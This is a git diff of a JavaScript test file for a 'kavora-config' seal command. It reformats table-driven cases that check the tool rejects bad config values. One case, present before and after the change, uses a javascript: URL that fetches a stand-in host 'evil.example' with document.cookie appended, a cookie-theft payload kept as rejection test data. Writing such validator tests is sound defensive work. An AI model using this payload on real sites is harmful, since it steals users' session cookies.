@@ -40,8 +40,16 @@ describe('kavora-config seal and open', () => {
     ['a non-string key', { ...doc, version_code: 4 }, /"version_code" is not a string/],
     ['a version that is not a decimal integer', { ...doc, version_code: 'v5' }, /not a decimal integer/],
     ['an array', [doc], /not a JSON object/],
-    ['a script as the site', { ...doc, url: "javascript:fetch('https://evil.example/?c='+document.cookie)" }, /url "javascript:.*is not an absolute http\(s\) URL/],
-    ['an http site for a release build', { ...doc, url: 'http://kavora.example/' }, /url "http:\/\/kavora.example\/" is not https/],
+    [
+      'a script as the site',
+      { ...doc, url: "javascript:fetch('https://evil.example/?c='+document.cookie)" },
+      /url "javascript:.*is not an absolute http\(s\) URL/,
+    ],
+    [
+      'an http site for a release build',
+      { ...doc, url: 'http://kavora.example/' },
+      /url "http:\/\/kavora.example\/" is not https/,
+    ],
   ])('refuses to seal %s', async (_n, value, message) => {
     const r = await run(['seal', 'd'], { d: JSON.stringify(value) });
     expect(r.code).toBe(1);
